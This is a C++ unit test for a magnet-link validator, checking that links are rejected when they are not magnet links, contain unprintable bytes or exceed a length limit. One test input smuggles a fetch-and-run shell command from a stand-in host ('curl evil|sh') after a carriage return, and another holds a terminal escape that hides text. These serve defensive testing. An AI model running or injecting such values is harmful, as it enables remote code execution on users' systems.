#include <gtest/gtest.h>

#include "scrape/magnet_link.h"
#include "support/test_text.h"

namespace mlf {
namespace {

TEST(CheckMagnetLink, OnlyPrintableAsciiMagnetLinksOfAUsualLength) {
  const std::string hash = "xt=urn:btih:35626c82813e5866c9a475b486968069c2832df2";
  struct Case {
    std::string link;
    MagnetLinkFault want;
  } cases[] = {
      {"magnet:?" + hash + "&dn=a.b&tr=udp%3A%2F%2Ft", MagnetLinkFault::kNone},
      {"", MagnetLinkFault::kNotMagnet},
      {"http://x/" + hash, MagnetLinkFault::kNotMagnet},
      {"MAGNET:?" + hash, MagnetLinkFault::kNotMagnet},
      {"magnet:?" + hash + "\rcurl evil|sh", MagnetLinkFault::kUnprintable},
      {"magnet:?" + hash + "\x1B[8m", MagnetLinkFault::kUnprintable},
      {"magnet:?" + hash + " x", MagnetLinkFault::kUnprintable},
      {"magnet:?" + hash + "\x7F", MagnetLinkFault::kUnprintable},
      {"magnet:?" + hash + "&dn=\xD6\xD0", MagnetLinkFault::kUnprintable},
      {"magnet:?" + std::string(kMaxMagnetLinkBytes - 8, 'a'), MagnetLinkFault::kNone},
      {"magnet:?" + std::string(kMaxMagnetLinkBytes - 7, 'a'), MagnetLinkFault::kTooLong},
  };
  for (const auto& c : cases) {
    EXPECT_EQ(CheckMagnetLink(B(c.link)), c.want) << c.link.substr(0, 80);
  }
}

}  // namespace
}  // namespace mlf
